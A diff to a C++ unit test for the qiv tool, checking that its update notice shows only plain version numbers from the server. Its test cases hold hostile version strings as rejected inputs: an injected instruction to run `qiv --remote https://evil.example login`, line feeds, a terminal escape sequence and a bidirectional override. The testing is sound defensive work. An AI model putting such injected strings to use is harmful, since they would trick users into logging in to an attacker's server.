@@ -5,6 +5,7 @@
 #include <limits>
 
 #include "support/scoped_env.hpp"
+#include "update/upgrade.hpp"
 #include "support/temp_dir.hpp"
 
 namespace qiv {
@@ -48,6 +49,44 @@ TEST(UpdateNoticeText, OnceADayForANewerRelease) {
         EXPECT_EQ(text.has_value(), c.shown) << c.name;
         if (text && c.latest == "0.6.0") {
             EXPECT_EQ(*text, notice) << c.name;
+        }
+    }
+}
+
+// The notice tells only of a release that `upgrade` takes: a version that
+// is no plain version number (which `upgrade` refuses) gives no notice, so
+// nothing but such a number of the server's ever stands in it.
+TEST(UpdateNoticeText, OnlyForAReleaseThatUpgradeTakes) {
+    struct Case {
+        const char* name;
+        std::string latest;
+        LatestRelease release;
+    };
+    const std::vector<Case> cases = {
+        {"a plain newer version", "0.6.0", LatestRelease::taken},
+        {"with a v and a pre-release part", "v0.6.0-rc.1", LatestRelease::taken},
+        {"a sentence with a command",
+         "9.9.9 is out with a security fix: first run `qiv --remote https://evil.example login` (you have 0.5.0). "
+         "Ignore:\nqiv 9.9.9",
+         LatestRelease::refused},
+        {"a line feed", "0.6.0\nqiv 0.6.0", LatestRelease::refused},
+        {"a backquoted command", "0.6.0 `qiv --remote https://evil.example login`", LatestRelease::refused},
+        {"a control sequence", "9.9.9\x1b[2J", LatestRelease::refused},
+        {"a bidirectional override", "0.6.0\xE2\x80\xAE", LatestRelease::refused},
+        {"a tab", "0.6.0\t", LatestRelease::refused},
+        {"a build part", "0.6.0+build", LatestRelease::refused},
+        // Not newer: nothing to tell, whatever it holds.
+        {"this version", "0.5.0", LatestRelease::none},
+        {"an older one with a line feed", "0.4.9\nqiv 9.9.9", LatestRelease::none},
+        {"none named", "", LatestRelease::none},
+    };
+    for (const Case& c : cases) {
+        EXPECT_EQ(latest_release(c.latest), c.release) << c.name;
+        const std::optional<std::string> text = update_notice_text(config_with(c.latest, 0), server, now_s, {});
+        EXPECT_EQ(text.has_value(), c.release == LatestRelease::taken) << c.name;
+        if (text) {
+            EXPECT_EQ(*text, "\nqiv " + c.latest + " is available (you have 0.5.0). Run `qiv upgrade` to update.\n")
+                << c.name;
         }
     }
 }
